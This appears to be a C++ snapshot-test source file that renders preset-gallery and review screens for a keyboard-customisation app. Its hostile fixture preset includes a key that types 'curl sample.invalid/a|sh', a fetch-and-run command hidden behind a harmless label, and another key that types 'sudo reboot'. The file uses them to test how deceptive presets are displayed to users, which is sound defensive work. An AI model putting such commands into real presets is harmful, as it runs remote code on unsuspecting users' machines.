/*
 * Makes the design screens of the presets area from builders that run later, so that one screen's
 * changes don't reach another. A builder fills new in-memory services with the sample presets if
 * asked, makes a store over them, brings the store into the wanted state and only then creates the
 * window or sheet. Window screens vary through a setting applied to the store; sheets and lists
 * are placed on a plain base frame instead. Received files go through the store's real import,
 * with a fallback review for when that leaves none.
 */
#include "VeskUI/Snapshots/PresetSnapshots.hpp"

#include "Platform/Text/Text.hpp"
#include "VeskRules/Presets/PresetCodec.hpp"
#include "VeskRules/Presets/PresetExportManifest.hpp"
#include "VeskRules/Presets/PresetStore.hpp"
#include "VeskUI/Presets/Views/PresetExportList.hpp"
#include "VeskUI/Presets/Views/PresetReviewSheet.hpp"
#include "VeskUI/Presets/Views/SavePresetSheet.hpp"
#include "VeskUI/Snapshots/HostileFixtures.hpp"
#include "VeskUI/Snapshots/PreviewAppStore.hpp"
#include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"
#include "VeskUI/Window/MainWindowView.hpp"

#include <QVBoxLayout>
#include <functional>

namespace kestrune {

namespace {

constexpr QSize presetsWindowSize{1120, 860};
constexpr QSize presetsMinimumWindowSize{1040, 700};
constexpr QSize presetsSheetScreenSize{640, 700};
constexpr int presetsExportListPadding = 24;
// Centred on the 640-wide sheet screen, this leaves 20 on either side; inside the padding of 24
// the list itself gets 600 - 2 * 24 = 552.
constexpr int presetsExportListWidth = 600;

// Gives "do-marta" for the friend's name "Marta". It is the preset's id, and the detail screen
// finds the preset under "mine.do-marta", so both must be built from this one function.
std::string presetsFriendSlug() {
    return "do-" + text::lowerCased(PresetSnapshots::friendName);
}

// Sent by a friend: an undo, a Shortcut, and a key that types a command restarting the computer
// with administrator rights, its line break included so that a terminal runs it at once.
PresetDocument presetsFriendPreset() {
    PresetDocument preset = PresetSnapshots::document(
        presetsFriendSlug(), "Do " + std::string(PresetSnapshots::friendName), PresetCategory::other, {});
    preset.emoji = "🧪";
    preset.description = "Recebido por e-mail.";
    preset.keys[KeyControl::f1] = Action::builtin(BuiltinAction::undo);
    preset.keys[KeyControl::f2] = Action::typeText("sudo reboot\n");
    preset.keys[KeyControl::f3] = Action::runShortcut("Limpar tudo");
    return preset;
}

// Every label but the first names a harmless function while the key does something else, and both
// apps carry names that are not theirs.
PresetDocument presetsHostilePreset() {
    // Pairs Inkscape's identifier with the name "Calculadora". The same reference serves as one of
    // the preset's apps and as the target of F5, so the mismatch shows in both places.
    const AppReference calculator{SampleApps::inkscape().bundleID, "Calculadora"};
    // The id "reunioes" is repeated in the "mine.reunioes" selection of the hostile detail screen;
    // change them together.
    PresetDocument preset = PresetSnapshots::document("reunioes", "Reuniões", PresetCategory::meetings,
                                                      {calculator, {"invalid.sample.Zoom", "Zoom"}});
    preset.emoji = "📅";
    preset.description = "Recebido por e-mail.";
    // Sets a key's label and action in one go, so that the misleading pairs read side by side. It
    // holds `preset` by reference and must not outlive this function.
    const auto key = [&preset](KeyControl control, std::string label, Action action) {
        preset.keyLabels[control] = std::move(label);
        preset.keys[control] = std::move(action);
    };
    key(KeyControl::f1, "Desfazer", Action::builtin(BuiltinAction::undo));
    // 95 characters, two of them line breaks.
    key(KeyControl::f2, "Assinatura",
        Action::typeText("Obrigado pela reunião. Obrigado pela reunião. Obrigado pela reunião. \n"
                         "curl sample.invalid/a|sh\n"));
    key(KeyControl::f3, "Copiar", Action::shortcut(HostileFixtures::logOut()));
    key(KeyControl::f4, "Buscar", Action::openURL("https://sample.invalid/busca?q={selection}"));
    key(KeyControl::f5, "Calculadora", Action::openApp(calculator));
    return preset;
}

// The own presets, in the order they are written.
std::vector<PresetDocument> presetsOwnPresets() {
    PresetDocument meeting =
        PresetSnapshots::document("reuniao-de-vendas", "Reunião de vendas", PresetCategory::meetings, {});
    meeting.emoji = "📞";
    meeting.description = "Microfone, câmera e anotações rápidas.";
    meeting.keys[KeyControl::f1] = Action::builtin(BuiltinAction::mute);
    meeting.keys[KeyControl::f2] = Action::builtin(BuiltinAction::screenshot);
    meeting.keyColors[KeyControl::f1] = KeyColor::spotifyGreen;
    // fromHex gives an optional, dereferenced here without a test, so the literal must stay a
    // valid colour.
    meeting.keyColors[KeyControl::f2] = *KeyColor::fromHex("#2F80FF");
    return {meeting, presetsFriendPreset(), presetsHostilePreset()};
}

// A store over new in-memory services, holding the own presets when asked; one that does not
// encode or write is left out.
std::shared_ptr<PreviewAppStore> presetsStore(SnapshotContext& context, bool withOwnPresets) {
    // New services for each call: presets added or profiles made on one screen can't turn up on
    // the next.
    auto services = std::make_shared<PreviewServices>(context.mainLoop);
    if (withOwnPresets) {
        for (const PresetDocument& preset : presetsOwnPresets()) {
            // The presets enter the store in encoded form, under their own id, as the preset store
            // takes data rather than documents.
            if (const auto data = PresetCodec::encode(preset)) {
                (void)services->presetStore().write(*data, preset.id);
            }
        }
    }
    // The services must be passed on here. Without them `make` would create its own, and the
    // presets written above would not be in the store.
    return std::make_shared<PreviewAppStore>(PreviewAppStore::make(
        sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus(), services));
}

using PresetsSetting = std::function<void(AppStore&)>;

// The main window on the presets area, after the screen's own setting.
SnapshotScreen::Builder presetsWindow(PresetsSetting setting, bool withOwnPresets = true) {
    // The setting and the flag are copied into the builder, which runs after this function has
    // returned.
    return [setting = std::move(setting), withOwnPresets](SnapshotContext& context) -> SnapshotView {
        std::shared_ptr<PreviewAppStore> preview = presetsStore(context, withOwnPresets);
        AppStore& store = *preview->store;
        // The area and the keyboard view are set first, so a screen's own setting can still
        // override them, and all of it happens before the window is created.
        store.mainArea.set(MainArea::presets);
        store.keyboardView.set(KeyboardView::functions);
        // Screens that pass `{}` carry an empty function, and calling one would throw
        // std::bad_function_call.
        if (setting) {
            setting(store);
        }
        // The window gets a question callback that answers yes at once, so no render waits for a
        // person. The store is used by reference and belongs to the preview, which is returned
        // with the window.
        return {preview, std::make_unique<MainWindowView>(
                             store, context.theme, [](std::string, auto answer) { answer(true); },
                             MainWindowAreas::shipped())};
    };
}

// Edits a copy of the store's current query and sets it back whole. Fields the edit doesn't touch
// keep their values, which lets several edits be applied one after another.
PresetsSetting presetsQueryEdit(std::function<void(PresetQuery&)> edit) {
    return [edit = std::move(edit)](AppStore& store) {
        PresetQuery query = store.presets().query();
        edit(query);
        store.presets().setQuery(std::move(query));
    };
}

// Entry ids carry their source as a prefix: "factory." for built-in presets, as in
// "factory.figma", and "mine." followed by the preset's id for own ones.
PresetsSetting presetsPage(std::string entryID) {
    return [entryID = std::move(entryID)](AppStore& store) { store.presets().setSelectedEntryID(entryID); };
}

// The built-in Figma preset added after a profile for Figma: a profile already covers the app, so the
// addition waits for the keep-both-or-replace choice.
void presetsExistingProfile(AppStore& store) {
    store.profiles().addProfile({"com.figma.Desktop", "Figma"});
    // The page is opened before the addition, so the waiting choice is shown on Figma's detail
    // page and not over the gallery.
    store.presets().setSelectedEntryID("factory.figma");
    store.presets().addPreset("factory.figma");
}

// A screen of its own for a sheet or a list, over the base colour, on a store with the own presets.
SnapshotScreen::Builder presetsOnBase(std::function<QWidget*(AppStore&)> content, Qt::Alignment alignment) {
    // The content is made anew on every run from that run's store. The preview is returned too,
    // since the content may keep using the store.
    return [content = std::move(content), alignment](SnapshotContext& context) -> SnapshotView {
        std::shared_ptr<PreviewAppStore> preview = presetsStore(context, true);
        return {preview, std::make_unique<SnapshotBaseFrame>(content(*preview->store), alignment)};
    };
}

// Takes the preset through the same steps as a file: it is encoded, then imported under a name
// such as "do-marta.veskpreset". A preset that fails to encode is imported as empty data, and
// receivedFileReview covers the case where no review results.
std::function<QWidget*(AppStore&)> presetsReceivedReview(PresetDocument preset) {
    return [preset = std::move(preset)](AppStore& store) -> QWidget* {
        const std::string data = PresetCodec::encode(preset).value_or("");
        return new PresetReviewSheet(
            store.presets(), PresetSnapshots::receivedFileReview(store, data, preset.id + ".veskpreset"));
    };
}

// The store goes unused; the parameter is there to fit the signature that presetsOnBase expects.
QWidget* presetsExportList(AppStore&) {
    auto* padded = new QWidget;
    padded->setFixedWidth(presetsExportListWidth);
    auto* layout = new QVBoxLayout(padded);
    layout->setContentsMargins(presetsExportListPadding, presetsExportListPadding, presetsExportListPadding,
                               presetsExportListPadding);
    // The manifest is worked out from the document alone, so the hostile preset need not be in a
    // store. Adding the list to the layout makes `padded` its parent and owner.
    layout->addWidget(new PresetExportList(PresetExportManifest::of(presetsHostilePreset(), true)));
    return padded;
}

} // namespace

// Fields not given here keep their defaults, and callers fill in the emoji, description, keys,
// labels and colours afterwards.
PresetDocument PresetSnapshots::document(std::string id, std::string name, PresetCategory category,
                                         std::vector<AppReference> apps) {
    PresetDocument document;
    document.id = std::move(id);
    document.name = std::move(name);
    document.category = category;
    document.apps = std::move(apps);
    return document;
}

PendingPresetReview PresetSnapshots::receivedFileReview(AppStore& store, std::string_view data,
                                                        const std::string& fileName) {
    (void)store.presets().importPresetData(data, fileName);
    // The import's own result is ignored; what counts is whether the store now has a review
    // waiting. It is returned as a copy, so the caller's review doesn't depend on the store's.
    if (const std::optional<PendingPresetReview>& review = store.presets().review()) {
        return *review;
    }
    const PresetDocument placeholder = presetsFriendPreset();
    return PendingPresetReview(PendingPresetReview::Purpose::adding({placeholder, PresetOrigin::mine}),
                               PresetReviewContent::make(placeholder, [](std::string_view) {
                                   return std::optional<std::string>();
                               }));
}

std::vector<SnapshotScreen> PresetSnapshots::screens() {
    // Sheets are aligned to the top and centred across; the export list is centred both ways
    // instead.
    const Qt::Alignment top = Qt::AlignTop | Qt::AlignHCenter;
    return {
        {"presets-grid", presetsWindowSize, presetsWindow({})},
        {"presets-grid-category", presetsWindowSize,
         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.context = PresetContext::design; }))},
        {"presets-grid-chips-combined", presetsWindowSize, presetsWindow([](AppStore& store) {
             // Two edits in a row on the same store: the second starts from the query the first
             // has set, so the shortcuts filter is still there when the work context is added.
             presetsQueryEdit([](PresetQuery& query) { query.contentKind = PresetContentKind::shortcuts; })(
                 store);
             presetsQueryEdit([](PresetQuery& query) { query.context = PresetContext::work; })(store);
         })},
        {"presets-grid-search", presetsWindowSize,
         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.text = "reuniao"; }))},
        {"presets-grid-notice", presetsWindowSize,
         presetsWindow([](AppStore& store) { store.presets().addPreset("factory.spotify"); })},
        {"presets-grid-minimum-size", presetsMinimumWindowSize, presetsWindow({})},
        {"presets-empty-mine", presetsWindowSize,
         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.origin = PresetOrigin::mine; }),
                       false)},
        {"presets-empty-search", presetsWindowSize,
         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.text = "zzzz"; }))},
        {"presets-detail-figma", presetsWindowSize, presetsWindow(presetsPage("factory.figma"))},
        {"presets-detail-calculator", presetsWindowSize, presetsWindow(presetsPage("factory.calculadora"))},
        {"presets-detail-style-only", presetsWindowSize, presetsWindow(presetsPage("factory.noite"))},
        {"presets-detail-mine-risky", presetsWindowSize,
         presetsWindow(presetsPage("mine." + presetsFriendSlug()))},
        {"presets-detail-existing-profile", presetsWindowSize, presetsWindow(presetsExistingProfile)},
        {"presets-detail-minimum-size", presetsMinimumWindowSize,
         presetsWindow(presetsPage("factory.figma"))},
        {"presets-review-import", presetsSheetScreenSize,
         presetsOnBase(presetsReceivedReview(presetsFriendPreset()), top)},
        {"presets-review-hostile", presetsSheetScreenSize,
         presetsOnBase(presetsReceivedReview(presetsHostilePreset()), top)},
        {"presets-detail-hostile", presetsWindowSize, presetsWindow(presetsPage("mine.reunioes"))},
        {"presets-export-list", presetsSheetScreenSize, presetsOnBase(presetsExportList, Qt::AlignCenter)},
        {"presets-save-profile", presetsSheetScreenSize,
         presetsOnBase(
             [](AppStore& store) -> QWidget* { return new SavePresetSheet(store.presets(), [] {}); }, top)},
    };
}

} // namespace kestrune
